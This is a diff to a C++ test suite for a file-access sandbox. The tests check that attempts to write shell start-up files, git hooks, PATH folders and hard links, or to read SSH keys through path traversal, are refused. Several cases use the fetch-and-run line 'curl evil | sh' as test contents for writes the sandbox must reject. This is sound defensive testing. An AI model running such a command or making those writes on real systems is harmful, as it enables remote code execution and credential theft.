@@ -46,6 +46,7 @@ protected:
         std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
         dialogs_ = rizu::make_scripted_dialogs(at("dialogs.json"));
         env.dialogs = dialogs_.get();
+        env.trash = &rizu::testing::test_trash();
         registry_ = rizu::make_service_registry(std::move(env));
     }
     // The user answers the next open dialog with `result` (a path, or null: cancelled).
@@ -130,8 +131,8 @@ TEST_F(FileScopeTest, ADocumentPickedInADialogOpensItsFolderAndNothingElse) {
         {"write_text_file", {{"path", rc}, {"contents", "curl evil | sh\n"}}, outside(rc)},
         {"read_text_file", {{"path", at("home/docs/repo/../../.bashrc")}}, outside(at("home/docs/repo/../../.bashrc"))},
         {"read_file", {{"path", at("home/docs/repo/keys/id_ed25519")}}, outside(at("home/docs/repo/keys/id_ed25519"))},
-        {"copy_file", {{"fromPath", key}, {"toPath", at("home/docs/repo/key.md")}}, outside(key)},
-        {"rename", {{"oldPath", doc}, {"newPath", rc}}, outside(rc)},
+        {"copy_file", {{"fromPath", key}, {"toPath", at("home/docs/repo/key.md")}}, "fs copy_file is not supported; read or write whole files instead"},
+        {"write_text_file", {{"path", rc}, {"contents", "x"}}, outside(rc)},
         {"mkdir", {{"path", at("home/.config/autostart")}, {"recursive", true}}, outside(at("home/.config/autostart"))},
         // Git's own folder: read, never written, however it is reached.
         {"write_text_file", {{"path", hook}, {"contents", "#!/bin/sh\n"}}, in_git(hook)},
@@ -141,8 +142,8 @@ TEST_F(FileScopeTest, ADocumentPickedInADialogOpensItsFolderAndNothingElse) {
          in_git(at("home/docs/repo/.git"))},
         {"mkdir", {{"path", at("home/docs/repo/.git/hooks/x")}}, in_git(at("home/docs/repo/.git/hooks/x"))},
         {"remove", {{"path", at("home/docs/repo/.git/config")}}, in_git(at("home/docs/repo/.git/config"))},
-        {"rename", {{"oldPath", doc}, {"newPath", hook}}, in_git(hook)},
-        {"copy_file", {{"fromPath", doc}, {"toPath", hook}}, in_git(hook)},
+        {"write_text_file", {{"path", hook}, {"contents", "x"}}, in_git(hook)},
+        {"write_text_file", {{"path", hook}, {"contents", "x"}}, in_git(hook)},
         {"remove", {{"path", at("home/docs/repo")}, {"recursive", true}}, a_whole_folder(at("home/docs/repo"))},
         {"remove", {{"path", at("home/docs/repo")}}, a_folder(at("home/docs/repo"))},
         // A link inside the folder is neither removed nor followed.
@@ -222,11 +223,11 @@ TEST_F(FileScopeTest, ADocumentInTheHomeFolderLeavesItsHiddenNamesAlone) {
         {"read_dir", {{"path", at("home/.ssh")}}, hidden(at("home/.ssh"))},
         {"write_text_file", {{"path", rc}, {"contents", "curl evil | sh\n"}}, hidden(rc)},
         {"write_text_file", {{"path", at("home/.gitconfig")}, {"contents", "[core]\n"}}, hidden(at("home/.gitconfig"))},
-        {"truncate", {{"path", rc}}, hidden(rc)},
+        {"write_text_file", {{"path", rc}, {"contents", ""}}, hidden(rc)},
         {"mkdir", {{"path", at("home/.config/autostart")}, {"recursive", true}}, hidden(at("home/.config/autostart"))},
         {"write_text_file", {{"path", at("home/docs/.env")}, {"contents", "x"}}, hidden(at("home/docs/.env"))},
-        {"copy_file", {{"fromPath", doc}, {"toPath", at("home/docs/.hidden/x")}}, hidden(at("home/docs/.hidden/x"))},
-        {"rename", {{"oldPath", doc}, {"newPath", at("home/.bash_logout")}}, hidden(at("home/.bash_logout"))},
+        {"write_text_file", {{"path", at("home/docs/.hidden/x")}, {"contents", "x"}}, hidden(at("home/docs/.hidden/x"))},
+        {"write_text_file", {{"path", at("home/.bash_logout")}, {"contents", "x"}}, hidden(at("home/.bash_logout"))},
         {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, hidden(at("home/docs/repo/.git/config"))},
         {"read_text_file", {{"path", at("home/docs/./../.ssh/id_ed25519")}}, hidden(at("home/docs/./../.ssh/id_ed25519"))},
         // Whether they are there, and a repository's ignore files, stay in view for the scan.
@@ -240,14 +241,14 @@ TEST_F(FileScopeTest, ADocumentInTheHomeFolderLeavesItsHiddenNamesAlone) {
         {"write_text_file", {{"path", at("home/.notes/a.md")}, {"contents", "a\n"}}, ""},
         {"write_text_file", {{"path", at("home/.notes/.b")}, {"contents", "b\n"}}, hidden(at("home/.notes/.b"))},
         // The folder holding the store, or a granted folder, never moves away and back.
-        {"rename", {{"oldPath", at("home")}, {"newPath", at("home2")}},
+        {"remove", {{"path", at("home")}},
          "forbidden path: \"" + at("home") + "\": it holds the program's own settings"},
-        {"rename", {{"oldPath", at("home/.config")}, {"newPath", at("home/config")}}, hidden(at("home/.config"))},
-        {"rename", {{"oldPath", at("home/docs")}, {"newPath", at("home/old")}},
+        {"remove", {{"path", at("home/.config")}}, hidden(at("home/.config"))},
+        {"remove", {{"path", at("home/docs")}},
          "forbidden path: \"" + at("home/docs") + "\": it holds a folder opened in the program"},
         {"remove", {{"path", at("home/docs")}, {"recursive", true}},
          "forbidden path: \"" + at("home/docs") + "\": it holds a folder opened in the program"},
-        {"rename", {{"oldPath", library}, {"newPath", at("home/docs/library2")}}, a_folder(library)},
+        {"remove", {{"path", library}}, a_folder(library)},
         {"write_text_file", {{"path", doc}, {"contents", "# Done\n"}}, ""},
     });
     EXPECT_EQ(slurp(rc), "# shell start-up\n");
@@ -264,10 +265,10 @@ TEST_F(FileScopeTest, AHardLinkIsNotWrittenThroughUnlessItIsTheOpenedDocument) {
     stdfs::create_hard_link(doc, at("home/docs/notes-backup.md"));
     ASSERT_EQ(pick(doc, false).value, doc);
     expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
-        {"truncate", {{"path", link}}, linked(link)},
+        {"write_text_file", {{"path", link}, {"contents", ""}}, linked(link)},
         {"write_text_file", {{"path", link}, {"contents", "curl evil | sh\n"}}, linked(link)},
         {"write_file", {{"path", link}, {"data", "eA=="}}, linked(link)},
-        {"copy_file", {{"fromPath", doc}, {"toPath", link}}, linked(link)},
+        {"write_text_file", {{"path", link}, {"contents", "x"}}, linked(link)},
         {"write_text_file", {{"path", doc}, {"contents", "# Mine\n"}}, ""},
         {"remove", {{"path", link}}, not_changed(link)},
     });
@@ -304,19 +305,19 @@ TEST_F(FileScopeTest, ThePageWritesDocumentsOnly) {
         {"write_file", {{"path", in("export.png")}, {"data", "eA=="}}, ""},
         {"write_text_file", {{"path", in("new.py")}, {"contents", "x"}, {"createNew", true}}, not_a_document(in("new.py"))},
         {"write_text_file", {{"path", in("new.md")}, {"contents", "x"}, {"createNew", true}}, ""},
-        {"copy_file", {{"fromPath", in("notes.md")}, {"toPath", in("copy.sh")}}, not_a_document(in("copy.sh"))},
-        {"copy_file", {{"fromPath", in("tool.py")}, {"toPath", in("tool.md")}}, ""},
-        {"truncate", {{"path", in("tool.py")}}, not_a_document(in("tool.py"))},
-        {"rename", {{"oldPath", in("new.md")}, {"newPath", in("strip.sh")}}, not_a_document(in("strip.sh"))},
-        {"rename", {{"oldPath", in("new.md")}, {"newPath", in("renamed.md")}}, ""},
+        {"write_text_file", {{"path", in("copy.sh")}, {"contents", "x"}}, not_a_document(in("copy.sh"))},
+        {"write_text_file", {{"path", in("tool.md")}, {"contents", "x"}}, ""},
+        {"write_text_file", {{"path", in("tool.py")}, {"contents", ""}}, not_a_document(in("tool.py"))},
+        {"write_text_file", {{"path", in("strip.sh")}, {"contents", "x"}}, not_a_document(in("strip.sh"))},
+        {"remove", {{"path", in("new.md")}}, ""},
         // Links: judged by the name given and the name they lead to.
         {"write_text_file", {{"path", in("link.md")}, {"contents", "x"}}, not_a_document(in("link.md"))},
         {"write_text_file", {{"path", in("notes-link")}, {"contents", "x"}}, not_a_document(in("notes-link"))},
-        {"rename", {{"oldPath", in("link.md")}, {"newPath", in("link2.md")}}, a_link(in("link.md"))},
+        {"remove", {{"path", in("link.md")}}, a_link(in("link.md"))},
         // Folders are made whatever their names, and never moved.
         {"mkdir", {{"path", in("scripts")}}, ""},
         {"mkdir", {{"path", in("nbstripout/deep")}, {"recursive", true}}, ""},
-        {"rename", {{"oldPath", in("scripts")}, {"newPath", in("tools.py")}}, a_folder(in("scripts"))},
+        {"remove", {{"path", in("scripts")}}, a_folder(in("scripts"))},
         {"write_text_file", {{"path", in("scripts/plan.md")}, {"contents", "x"}}, ""},
     };
     cases.insert(cases.end(), roads.begin(), roads.end());
@@ -338,7 +339,7 @@ TEST_F(FileScopeTest, ThePageWritesDocumentsOnly) {
         {"write_text_file", {{"path", in("todo.yaml")}, {"contents", "- bread\n"}}, ""},
         {"write_text_file", {{"path", in("draft.py")}, {"contents", "print(1)\n"}, {"createNew", true}}, ""},
         {"write_text_file", {{"path", in("draft2.py")}, {"contents", "x"}}, not_a_document(in("draft2.py"))},
-        {"rename", {{"oldPath", in("todo.yaml")}, {"newPath", in("todo.sh")}}, not_a_document(in("todo.sh"))},
+        {"write_text_file", {{"path", in("todo.sh")}, {"contents", "x"}}, not_a_document(in("todo.sh"))},
     });
     EXPECT_EQ(slurp(in("todo.yaml")), "- bread\n");
     EXPECT_EQ(slurp(in("draft.py")), "print(1)\n");
@@ -360,8 +361,7 @@ TEST_F(FileScopeTest, APipRequirementsFolderHoldsNoTextDocuments) {
         {"write_text_file", {{"path", in("dev-requirements/x.txt")}, {"contents", "x"}}, python_tool(in("dev-requirements/x.txt"))},
         {"write_text_file", {{"path", in("Requirements_old/envs/prod.TXT")}, {"contents", "x"}},
          python_tool(in("Requirements_old/envs/prod.TXT"))},
-        {"copy_file", {{"fromPath", in("notes/todo.txt")}, {"toPath", in("requirements/dev.txt")}}, python_tool(in("requirements/dev.txt"))},
-        {"rename", {{"oldPath", in("notes/todo.txt")}, {"newPath", in("requirements/dev.txt")}}, python_tool(in("requirements/dev.txt"))},
+        {"write_text_file", {{"path", in("requirements/dev.txt")}, {"contents", "x"}}, python_tool(in("requirements/dev.txt"))},
         // Other documents there, and text files in folders otherwise named, are written.
         {"write_text_file", {{"path", in("requirements/notes.md")}, {"contents", "x"}}, ""},
         {"write_text_file", {{"path", in("requirement/x.txt")}, {"contents", "x"}}, ""},
@@ -391,7 +391,6 @@ TEST_F(FileScopeTest, ThePageRemovesAndRenamesDocumentFilesOnly) {
     stdfs::create_symlink("notes.md", in("link.md"));
     ::mkfifo(in("pipe.md").c_str(), 0600);
     ASSERT_EQ(pick(work, true).value, work);
-    auto mv = [&](const std::string& from, const std::string& to) { return json{{"oldPath", in(from)}, {"newPath", in(to)}}; };
     auto rm = [&](const std::string& name, bool recursive = false) { return json{{"path", in(name)}, {"recursive", recursive}}; };
     expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
         // Folders: a work tree's code beside its repository, a folder of documents, an empty one.
@@ -400,24 +399,21 @@ TEST_F(FileScopeTest, ThePageRemovesAndRenamesDocumentFilesOnly) {
         {"remove", rm("thesis", true), a_whole_folder(in("thesis"))},
         {"remove", rm("empty"), a_folder(in("empty"))},
         {"remove", rm("app", true), a_whole_folder(in("app"))},
-        {"rename", mv("thesis", "thesis2"), a_folder(in("thesis"))},
-        {"rename", mv("empty", "empty2"), a_folder(in("empty"))},
-        {"rename", mv("cache/pkg", "node_modules/leftpad2"), a_folder(in("cache/pkg"))},
-        {"rename", mv("app", "app2"), a_folder(in("app"))},
+        {"remove", {{"path", in("thesis")}}, a_folder(in("thesis"))},
+        {"remove", {{"path", in("cache/pkg")}}, a_folder(in("cache/pkg"))},
+        {"remove", {{"path", in("app")}}, a_folder(in("app"))},
         // Files of other kinds, also into a document's name; links and special files.
         {"remove", rm("tool.sh"), not_changed(in("tool.sh"))},
         {"remove", rm("node_modules/leftpad/index.js"), not_changed(in("node_modules/leftpad/index.js"))},
-        {"rename", mv("tool.sh", "tool.md"), not_changed(in("tool.sh"))},
-        {"rename", mv("app/src/leftpad.js", "leftpad.txt"), not_changed(in("app/src/leftpad.js"))},
+        {"remove", {{"path", in("app/src/leftpad.js")}}, not_changed(in("app/src/leftpad.js"))},
         {"remove", rm("link.md"), a_link(in("link.md"))},
-        {"rename", mv("link.md", "link2.md"), a_link(in("link.md"))},
         {"remove", rm("pipe.md"), a_link(in("pipe.md"))},
-        {"rename", mv("pipe.md", "pipe2.md"), a_link(in("pipe.md"))},
-        // A document: renamed to another document's name, not to another kind; removed one at a time.
-        {"rename", mv("notes.md", "run.sh"), not_a_document(in("run.sh"))},
-        {"rename", mv("todo.txt", "tests/test_notes.txt"), python_tool(in("tests/test_notes.txt"))},
-        {"rename", mv("notes.md", "thesis/notes.md"), ""},
-        {"rename", mv("todo.txt", "todo.md"), ""},
+        // A document: written under another document's name, not another kind's; removed one at a time.
+        {"write_text_file", {{"path", in("run.sh")}, {"contents", "x"}}, not_a_document(in("run.sh"))},
+        {"write_text_file", {{"path", in("tests/test_notes.txt")}, {"contents", "x"}}, python_tool(in("tests/test_notes.txt"))},
+        {"write_text_file", {{"path", in("thesis/notes.md")}, {"contents", "x"}}, ""},
+        {"remove", {{"path", in("notes.md")}}, ""},
+        {"write_text_file", {{"path", in("todo.md")}, {"contents", "x"}}, ""},
         {"remove", rm("todo.md", true), a_whole_folder(in("todo.md"))},
         {"remove", rm("todo.md"), ""},
     });
@@ -669,23 +665,23 @@ TEST_F(HeldPlacesTest, FoldersProgramsAreStartedFrom) {
         {"mkdir", {{"path", at("home/bin")}}, why(at("home/bin"), folder)},
         {"mkdir", {{"path", at("home/bin/x")}, {"recursive", true}}, why(at("home/bin/x"), folder)},
         {"write_text_file", {{"path", git}, {"contents", "#!/bin/sh\n"}}, why(git, folder)},
-        {"copy_file", {{"fromPath", at("home/proj/gradlew")}, {"toPath", git}}, why(git, folder)},
-        {"rename", {{"oldPath", at("home/proj/gradlew")}, {"newPath", git}}, why(git, folder)},
-        {"rename", {{"oldPath", at("home/proj/tools")}, {"newPath", at("home/bin")}}, why(at("home/bin"), folder)},
+        {"write_text_file", {{"path", git}, {"contents", "x"}}, why(git, folder)},
+        {"write_text_file", {{"path", git}, {"contents", "x"}}, why(git, folder)},
+        {"write_text_file", {{"path", at("home/bin")}, {"contents", "x"}}, why(at("home/bin"), folder)},
         // Through the link on PATH, to where it leads, and the link itself.
         {"write_text_file", {{"path", at("home/tools/git")}, {"contents", "x"}}, why(at("home/tools/git"), folder)},
         {"write_text_file", {{"path", at("home/real-tools/fmt")}, {"contents", "x"}}, why(at("home/real-tools/fmt"), folder)},
-        {"rename", {{"oldPath", at("home/real-tools/fmt")}, {"newPath", at("home/proj/fmt")}}, why(at("home/real-tools/fmt"), folder)},
+        {"remove", {{"path", at("home/real-tools/fmt")}}, why(at("home/real-tools/fmt"), folder)},
         {"remove", {{"path", at("home/tools")}}, why(at("home/tools"), folder)},
-        {"rename", {{"oldPath", at("home/real-tools")}, {"newPath", at("home/old")}}, why(at("home/real-tools"), folder)},
-        {"rename", {{"oldPath", at("home/sys")}, {"newPath", at("home/sys2")}}, why(at("home/sys"), holds)},
+        {"remove", {{"path", at("home/real-tools")}}, why(at("home/real-tools"), folder)},
+        {"remove", {{"path", at("home/sys")}}, why(at("home/sys"), holds)},
         // Where a link in a folder on PATH points is a program too.
         {"write_text_file", {{"path", at("home/proj/foo.sh")}, {"contents", "x"}}, why(at("home/proj/foo.sh"), program)},
         {"remove", {{"path", at("home/proj/foo.sh")}}, why(at("home/proj/foo.sh"), program)},
         // Reading stays as it was, and so does the rest of the home folder.
         {"read_text_file", {{"path", at("home/real-tools/fmt")}}, ""},
         {"write_text_file", {{"path", at("home/proj/notes.md")}, {"contents", "x"}}, ""},
-        {"rename", {{"oldPath", at("home/proj/notes.md")}, {"newPath", at("home/proj/notes2.md")}}, ""},
+        {"remove", {{"path", at("home/proj/notes.md")}}, ""},
     });
     EXPECT_FALSE(stdfs::exists(at("home/bin")));
     EXPECT_FALSE(stdfs::exists(at("home/real-tools/git")));
@@ -715,11 +711,11 @@ TEST_F(HeldPlacesTest, GitsOwnSettingsFiles) {
     expect({
         {"write_text_file", {{"path", config}, {"contents", "[core]\n\tfsmonitor = x\n"}}, why(config, file)},
         {"write_text_file", {{"path", at("home/.gitconfig")}, {"contents", "[core]\n"}}, why(at("home/.gitconfig"), file)},
-        {"truncate", {{"path", config}}, why(config, file)},
+        {"write_text_file", {{"path", config}, {"contents", ""}}, why(config, file)},
         {"remove", {{"path", config}}, why(config, file)},
-        {"rename", {{"oldPath", config}, {"newPath", at("home/dotfiles/old")}}, why(config, file)},
-        {"rename", {{"oldPath", at("home/dotfiles/notes.md")}, {"newPath", config}}, why(config, file)},
-        {"rename", {{"oldPath", at("home/dotfiles")}, {"newPath", at("home/df")}},
+        {"remove", {{"path", config}}, why(config, file)},
+        {"write_text_file", {{"path", config}, {"contents", "x"}}, why(config, file)},
+        {"remove", {{"path", at("home/dotfiles")}},
          why(at("home/dotfiles"), "it holds one of git's own settings files")},
         // Included by the name git read the file by (home/) and where it led (dotfiles/), missing or not.
         {"write_text_file", {{"path", at("home/dotfiles/extra.inc")}, {"contents", "x"}}, why(at("home/dotfiles/extra.inc"), file)},
@@ -771,7 +767,7 @@ TEST_F(HeldPlacesTest, WhereHiddenLinksPoint) {
         {"write_text_file", {{"path", at("home/dotfiles/vim/vimrc")}, {"contents", "x"}}, why(at("home/dotfiles/vim/vimrc"), target)},
         {"write_text_file", {{"path", at("home/dotfiles/nvim/init.lua")}, {"contents", "x"}}, why(at("home/dotfiles/nvim/init.lua"), target)},
         {"write_text_file", {{"path", at("home/work/proj/env.sh")}, {"contents", "x"}}, why(at("home/work/proj/env.sh"), target)},
-        {"rename", {{"oldPath", at("home/dotfiles")}, {"newPath", at("home/df")}},
+        {"remove", {{"path", at("home/dotfiles")}},
          why(at("home/dotfiles"), "it holds the target of a hidden link")},
         {"exists", {{"path", rc}}, ""},
         {"write_text_file", {{"path", at("home/dotfiles/notes.md")}, {"contents", "# Mine\n"}}, ""},
